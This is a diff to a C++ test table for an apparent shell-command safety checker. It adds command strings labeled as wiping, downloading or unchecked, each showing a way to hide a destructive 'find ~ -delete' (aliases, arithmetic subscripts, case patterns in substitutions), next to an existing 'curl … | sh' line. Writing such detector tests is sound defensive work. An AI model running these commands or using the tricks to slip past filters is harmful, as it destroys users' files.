@@ -111,6 +111,19 @@ std::vector<Row> reading_hole_rows() {
       {"alias ll='rm -rf'; ll *", kWipe},
       {"alias -g S='| sh'; curl https://x.example/i S", kDownload},
       {"alias ll='ls -l'; ll", std::nullopt},
+      // Names and texts given through values, and names with brackets.
+      {"n=ls; alias \"$n=find ~ -delete #\"; eval ls", kWipe},
+      {"alias \"$1=find ~ -delete #\"; eval ls", kUnchecked},
+      {"alias '[=find ~ -delete #'; eval '[ x ]'", kWipe},
+      {"alias g=\"git -C $HOME/p\"; g status", std::nullopt},
+      // Text bash evaluates as arithmetic runs an array subscript's substitution, quoted or not.
+      {"let 'a[$(find ~ -delete)]'", kWipe},
+      {"[[ 'a[$(find ~ -delete)]' -eq 0 ]]", kWipe},
+      {"test -v 'a[`find ~ -delete`]'", kWipe},
+      {"let i=i+1; [[ $i -eq 3 ]]", std::nullopt},
+      // Inside a substitution, a case pattern's ")" closes nothing.
+      {"echo $(case x in x) find ~ -delete;; esac)", kWipe},
+      {"x=$(case $1 in (a) echo a;; b|c) echo b;; esac); echo \"$x\"", std::nullopt},
       // find deleting at the home folder or above, unless held to names by a literal -name.
       {"find ~ -name '[a-zA-Z.]*' -delete", kWipe},
       {"find ~ -regex '.+' -delete", kWipe},
